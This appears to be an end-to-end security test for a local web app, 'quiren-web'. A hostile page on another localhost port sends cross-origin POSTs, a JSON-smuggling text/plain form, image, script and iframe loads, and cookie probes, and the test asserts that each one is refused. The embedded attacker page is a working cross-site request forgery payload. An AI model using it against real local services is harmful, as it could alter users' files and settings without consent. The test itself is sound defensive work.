// Another local web page against a running quiren-web: a hostile page served from a second
// 127.0.0.1 port, opened in the same browser as Quiren's own page, tries each way a page can
// make the browser talk to another local server — simple POSTs without a preflight, a form, an
// <img>, a <script>, a frame — and none of it may run a command, read a file or see our cookie.
import { describe, it } from "node:test";
import assert from "node:assert/strict";
import http from "node:http";
import { existsSync, mkdirSync, readFileSync } from "node:fs";
import { join } from "node:path";
import { withWeb } from "./web-harness.mjs";

// A real 1×1 PNG, so a refusal of the image is the gate's doing, not the file's.
const PNG = Buffer.from(
  "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==",
  "base64",
);

// The attacker's page: every attack it makes reports into window.__attacks.
function attackerPage(quiren, pagePath, victimDoc, imagePath, config) {
  const hostileConfig = { ...config, onboarded: false, directories: [] };
  const commands = [
    ["toggle_pin", { path: victimDoc }],
    ["save_sidecar", { path: victimDoc, sidecar: { version: 1, annotations: [] } }],
    ["update_settings", { newConfig: hostileConfig }],
    ["save_custom_themes", { themes: [] }],
    ["reveal_in_finder", { path: victimDoc }],
  ];
  return `<!doctype html><meta charset="utf-8"><title>not Quiren</title>
<body>
<iframe name="sink" style="display:none"></iframe>
<form id="form" method="POST" enctype="text/plain" target="sink"
      action="${quiren}/api/invoke/save_sidecar">
  <input name='{"path":${JSON.stringify(victimDoc)},"sidecar":{"version":1,"annotations":[],"x":"' value='"}}'>
</form>
<script>
window.__attacks = {};
const done = (name, value) => (window.__attacks[name] = value);
const commands = ${JSON.stringify(commands)};
(async () => {
  for (const [name, args] of commands) {
    // A CORS-simple request: no preflight, the response is opaque but the request is sent.
    for (const type of ["text/plain", "application/x-www-form-urlencoded"]) {
      try {
        await fetch("${quiren}/api/invoke/" + name, {
          method: "POST", mode: "no-cors", credentials: "include",
          headers: { "Content-Type": type }, body: JSON.stringify(args),
        });
        done(name + " " + type, "sent");
      } catch (e) { done(name + " " + type, "failed: " + e.message); }
    }
    // Asking for JSON and the header forces a preflight, which is never granted.
    try {
      const r = await fetch("${quiren}/api/invoke/" + name, {
        method: "POST", credentials: "include",
        headers: { "Content-Type": "application/json", "X-Quiren-Token": "0".repeat(64) },
        body: JSON.stringify(args),
      });
      done(name + " json", "answered " + r.status);
    } catch (e) { done(name + " json", "blocked"); }
  }
  document.getElementById("form").submit();
  done("form", "submitted");

  const load = (tag, url) => new Promise((resolve) => {
    const el = document.createElement(tag);
    el.onload = () => resolve("loaded");
    el.onerror = () => resolve("error");
    el.src = url;
    document.body.appendChild(el);
    setTimeout(() => resolve("timeout"), 5000);
  });
  done("img", await load("img", "${quiren}/_doc-image?path=" + encodeURIComponent(${JSON.stringify(imagePath)})));
  done("script events", await load("script", "${quiren}/api/events"));
  done("script asset", await load("script", "${quiren}${pagePath}index.html"));

  const frame = document.createElement("iframe");
  frame.id = "framed";
  frame.src = "${quiren}${pagePath}";
  document.body.appendChild(frame);
  await new Promise((r) => { frame.onload = r; setTimeout(r, 5000); });
  done("frame", "settled");
  // Our own address: whatever cookies the browser attaches here are reported by the server.
  await fetch("/probe", { credentials: "include" });
  await fetch("${pagePath}probe", { credentials: "include" });
  done("finished", true);
})();
</script>`;
}

describe("another local page", () => {
  it("can make the browser send requests to quiren-web, but none of them does anything", async () => {
    await withWeb({ files: { "notes/a.md": "# A\n", "pics/p.png": PNG }, name: "cross-origin" }, async (app) => {
      const quiren = app.origin;
      const pagePath = new URL(app.pageUrl).pathname;
      const victim = join(app.home, "victim");
      mkdirSync(victim, { recursive: true });
      const victimDoc = join(victim, "doc.md");
      const control = join(app.home, "control");
      mkdirSync(control, { recursive: true });
      const imagePath = join(app.workspace, "pics", "p.png");

      // The page is open: the browser holds whatever cookie Quiren hands out.
      const page = await app.open();
      const cookies = await app.context.cookies();
      assert.equal(cookies.length, 1, JSON.stringify(cookies));
      assert.equal(cookies[0].path, pagePath);
      assert.notEqual(cookies[0].value, app.token);

      // The payloads are real commands: sent by the page's own way, they do run.
      assert.equal((await app.invoke("save_sidecar", { path: join(control, "doc.md"), sidecar: { version: 1, annotations: [] } })).ok, true);
      assert.ok(existsSync(join(control, ".quiren")), "the control sidecar was written");
      assert.equal((await app.invoke("toggle_pin", { path: join(control, "doc.md") })).ok, true);

      const settingsBefore = app.cmd("get_settings");
      const themesFile = join(app.home, ".config", "quiren2", "themes.json");
      const themesBefore = existsSync(themesFile) ? readFileSync(themesFile, "utf8") : null;
      const pinnedBefore = app.cmd("get_pinned_files");

      // The attacker's server, on another port of the same host.
      const seen = [];
      const attacker = http.createServer((req, res) => {
        seen.push({ url: req.url, cookie: req.headers.cookie ?? null });
        res.setHeader("Content-Type", "text/html; charset=utf-8");
        res.end(req.url === "/" ? attackerPage(quiren, pagePath, victimDoc, imagePath, settingsBefore) : "ok");
      });
      await new Promise((r) => attacker.listen(0, "127.0.0.1", r));
      const attackerOrigin = `http://127.0.0.1:${attacker.address().port}`;

      try {
        // Every request the hostile page makes to quiren-web, and what came back.
        const toQuiren = [];
        const hostile = await app.context.newPage();
        const consoleLines = [];
        hostile.on("console", (m) => consoleLines.push(m.text()));
        hostile.on("response", (r) => {
          if (r.url().startsWith(quiren)) toQuiren.push({ url: r.url(), status: r.status() });
        });
        await hostile.goto(`${attackerOrigin}/`);
        await hostile.waitForFunction(() => window.__attacks && window.__attacks.finished === true, null,
                                      { timeout: 60000 });
        const attacks = await hostile.evaluate(() => window.__attacks);
        // Let the form's navigation land.
        await hostile.waitForTimeout(1000);

        // The simple requests were sent (the browser allows that) and refused by quiren-web;
        // the preflighted ones never got through.
        for (const [name, result] of Object.entries(attacks)) {
          if (name.endsWith(" json")) assert.equal(result, "blocked", name);
          else if (name.includes("text/plain") || name.includes("form-urlencoded")) assert.equal(result, "sent", name);
        }
        assert.ok(toQuiren.length >= 10, JSON.stringify(toQuiren));
        for (const r of toQuiren) assert.ok(r.status === 403, `${r.url} answered ${r.status}`);
        assert.equal(attacks.img, "error");
        assert.equal(attacks["script events"], "error");
        assert.equal(attacks["script asset"], "error");

        // The frame shows nothing of Quiren: the page refuses to be framed.
        const framed = hostile.frames().find((f) => f !== hostile.mainFrame() && f.name() !== "sink");
        const framedApp = await framed.evaluate(() => !!document.getElementById("app")).catch(() => false);
        assert.equal(framedApp, false, "Quiren's page ran inside another page's frame");

        // Nothing ran: no sidecar folder, no pin, settings and themes as they were.
        assert.ok(!existsSync(join(victim, ".quiren")), "a .quiren folder appeared in the attacker's folder");
        assert.deepEqual(app.cmd("get_pinned_files"), pinnedBefore);
        assert.deepEqual(app.cmd("get_settings"), settingsBefore);
        assert.equal(existsSync(themesFile) ? readFileSync(themesFile, "utf8") : null, themesBefore);

        // The attacker's server never received a cookie of ours, not even on a path named
        // like our page's (the cookie's path is ours, but the browser shares it across ports;
        // even then it would open only the page's own public files).
        const leaked = seen.filter((s) => s.cookie && /quiren/i.test(s.cookie));
        for (const s of leaked) {
          assert.equal(s.url, `${pagePath}probe`, `a quiren cookie reached ${s.url}`);
          const value = s.cookie.split("=")[1];
          // Replayed, it authorises nothing but the page's files.
          for (const path of ["/api/invoke/get_settings", "/api/events", `/_doc-image?path=${encodeURIComponent(imagePath)}`]) {
            const r = await fetch(`${quiren}${path}`, {
              method: path.startsWith("/api/invoke") ? "POST" : "GET",
              headers: { Cookie: s.cookie, "Content-Type": "application/json" },
              body: path.startsWith("/api/invoke") ? "{}" : undefined,
            });
            assert.equal(r.status, 403, `${path} with the page's cookie ${value.slice(0, 6)}…`);
          }
        }
        assert.deepEqual(seen.filter((s) => s.url !== `${pagePath}probe` && s.cookie), []);
        await hostile.screenshot({ path: join(process.env.QUIREN_E2E_OUT, "cross-origin-attacker.png") });
        await hostile.close();

        // Quiren's own page still works, images included.
        await page.evaluate(() => window.location.reload());
        await page.waitForFunction(() => window.__quirenTransport === "web");
        const own = await page.evaluate(async (p) => {
          const token = new URLSearchParams(location.search).get("token");
          const r = await fetch(`/_doc-image?path=${encodeURIComponent(p)}&token=${token}`);
          return r.status;
        }, imagePath);
        assert.equal(own, 200);
      } finally {
        await new Promise((r) => attacker.close(r));
      }
    });
  });
});
